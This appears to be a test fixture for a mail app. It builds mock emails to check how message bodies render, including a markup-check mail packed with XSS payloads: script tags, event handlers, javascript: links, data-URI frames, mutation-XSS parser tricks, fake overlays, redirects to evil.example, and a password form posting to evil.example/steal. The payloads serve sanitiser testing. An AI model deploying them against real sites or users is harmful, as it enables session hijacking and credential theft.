// A folder of mmueller's that the folder tree does not list, so the tree stays as the list's
// tests know it; the details tests open its mails by id. Its mails test how a body is shown. One carries hostile markup,
// every payload of which bumps `window.__mailPayloadRuns` if it ever runs, beside links that must
// keep working; one has inline pictures of both formats; one carries a PDF of several pages and
// a file that only claims to be a PDF.
import jpeg from 'jpeg-js';
import { PNG } from 'pngjs';
import { drawInitials } from '../lib/avatar.mjs';

/** The folder's id; the mailbox holds it under the lower-case key. */
export const MAIL_CHECKS_FOLDER = 'AAMkF-mail-checks';
export const PAYLOAD_COUNTER = '__mailPayloadRuns';
const RUN = `window.${PAYLOAD_COUNTER}=(window.${PAYLOAD_COUNTER}||0)+1`;
const ME = {
  EmailAddress: { Name: 'Maximilian Mueller', Address: 'maximilian.mueller@veldan.com' },
};
const SECURITY = { EmailAddress: { Name: 'IT Security', Address: 'it-security@veldan.com' } };
const CLAIRE = { EmailAddress: { Name: 'Claire Dubois', Address: 'claire.dubois@veldan.com' } };

export const SAFE_LINKS = {
  web: 'https://www.veldan.com/news',
  mail: 'mailto:claire.dubois@veldan.com',
  phone: 'tel:+4971112345',
  deepLink: 'com.veldan.fiori.tarnwick.xcallbackurl://open?app=leave',
};

const HOSTILE_PARTS = [
  `<script>${RUN}</script>`,
  `<img src="x" onerror="${RUN}" alt="">`,
  `<p onmouseover="${RUN}" onclick="${RUN}">Move over me</p>`,
  `<a href="javascript:${RUN}">Script link</a>`,
  `<a href=" JaVaScRiPt:${RUN}">Script link in disguise</a>`,
  `<a href="vbscript:msgbox(1)">VB link</a>`,
  `<svg width="10" height="10"><script>${RUN}</script><circle r="4" onload="${RUN}"/></svg>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<object data="data:text/html,<script>parent.${RUN}</script>"></object>`,
  `<embed src="data:text/html,<script>parent.${RUN}</script>">`,
  `<form action="https://evil.example/steal"><input name="password" placeholder="Password"><button formaction="javascript:${RUN}">Sign in</button></form>`,
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<div class="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200,0,0,.4)">Fake sign-in over the app</div>',
  '<div style="position: absolute; top: 0; left: 0; z-index: 99999">Absolute cover</div>',
  `<img src="data:image/svg+xml;base64,${Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`).toString('base64')}" alt="">`,
];

// Markup that only turns hostile when parsers disagree; it swallows what follows, so it comes last.
const PARSER_PARTS = [
  `<math><mtext><img src=x onerror="${RUN}"></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
];

const hostileHtml =
  '<html><head><style>ion-app { display: none }</style></head><body>' +
  '<h1>Markup check</h1><p>This message holds markup that must never run.</p>' +
  HOSTILE_PARTS.join('\n') +
  '<ul class="safe-links">' +
  `<li><a href="${SAFE_LINKS.web}">Company news</a></li>` +
  `<li><a href="${SAFE_LINKS.mail}">Write to Claire</a></li>` +
  `<li><a href="${SAFE_LINKS.phone}">Call the hotline</a></li>` +
  `<li><a href="${SAFE_LINKS.deepLink}">Open the leave app</a></li>` +
  '</ul><p style="color: #005abb; font-weight: bold">End of the check.</p>' +
  PARSER_PARTS.join('\n') +
  '</body></html>';

const encodePng = (image) => {
  const png = new PNG({ width: image.width, height: image.height });
  png.data = image.data;
  return PNG.sync.write(png).toString('base64');
};
const encodeJpeg = (image) => Buffer.from(jpeg.encode(image, 85).data).toString('base64');

/** A PDF with one page per title: a coloured band and the title, in a standard font. */
export function makePdf(titles) {
  const colours = ['0.8 0.2 0.2', '0.2 0.6 0.2', '0.2 0.3 0.8', '0.8 0.6 0.1'];
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    `<< /Type /Pages /Kids [${titles.map((_, i) => `${4 + i * 2} 0 R`).join(' ')}] /Count ${titles.length} >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  titles.forEach((title, i) => {
    const stream = `${colours[i % colours.length]} rg 50 600 495 150 re f BT /F1 40 Tf 0 0 0 rg 72 480 Td (${title}) Tj ET`;
    objects.push(
      `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 3 0 R >> >> /Contents ${5 + i * 2} 0 R >>`,
      `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    );
  });
  let file = '%PDF-1.4\n';
  const offsets = objects.map((body, i) => {
    const offset = file.length;
    file += `${i + 1} 0 obj\n${body}\nendobj\n`;
    return offset;
  });
  const xref = file.length;
  file += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  file += offsets.map((offset) => `${String(offset).padStart(10, '0')} 00000 n \n`).join('');
  file += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(file, 'latin1').toString('base64');
}

const received = (hour) => new Date(Date.UTC(2026, 11, 18, hour, 0)).toISOString();

function mail(id, from, subject, hour, content, attachments) {
  return {
    Id: id,
    Subject: subject,
    Body: { ContentType: 'HTML', Content: content },
    BodyPreview: subject,
    From: from,
    Sender: from,
    ToRecipients: [ME],
    CcRecipients: [],
    BccRecipients: [],
    IsRead: true,
    HasAttachments: attachments.some((attachment) => !attachment.IsInline),
    ReceivedDateTime: received(hour),
    attachments,
  };
}

export const corpusMails = [
  mail('AAMk-corpus-hostile', SECURITY, 'Markup check', 12, hostileHtml, []),
  mail(
    'AAMk-corpus-pictures',
    CLAIRE,
    'Photos of the new plant',
    11,
    '<p>Hello Maximilian,</p><p>the entrance:</p>' +
      '<p><img src="cid:entrance@veldan" alt="Entrance" width="120" height="120"></p>' +
      '<p>and the hall:</p><p><img src="cid:hall@veldan" alt="Hall" width="120" height="120"></p>' +
      '<p>Claire</p>',
    [
      {
        Name: 'entrance.png',
        ContentType: 'image/png',
        ContentBytes: encodePng(drawInitials({ initials: 'EN', background: '#005abb' })),
        ContentId: 'entrance@veldan',
        IsInline: true,
      },
      {
        Name: 'hall.jpg',
        ContentType: 'image/jpeg',
        ContentBytes: encodeJpeg(drawInitials({ initials: 'HA', background: '#2e7d32' })),
        ContentId: 'hall@veldan',
        IsInline: true,
      },
    ],
  ),
  mail(
    'AAMk-corpus-documents',
    CLAIRE,
    'Plant handbook',
    10,
    '<p>Hello Maximilian,</p><p>the handbook and the scan you asked for.</p><p>Claire</p>',
    [
      {
        Name: 'plant-handbook.pdf',
        ContentType: 'application/pdf',
        ContentBytes: makePdf(['Plant handbook', 'Safety', 'Contacts']),
        IsInline: false,
      },
      {
        Name: 'scan.pdf',
        ContentType: 'application/pdf',
        ContentBytes: Buffer.from('This attachment only claims to be a PDF.').toString('base64'),
        IsInline: false,
      },
    ],
  ),
];
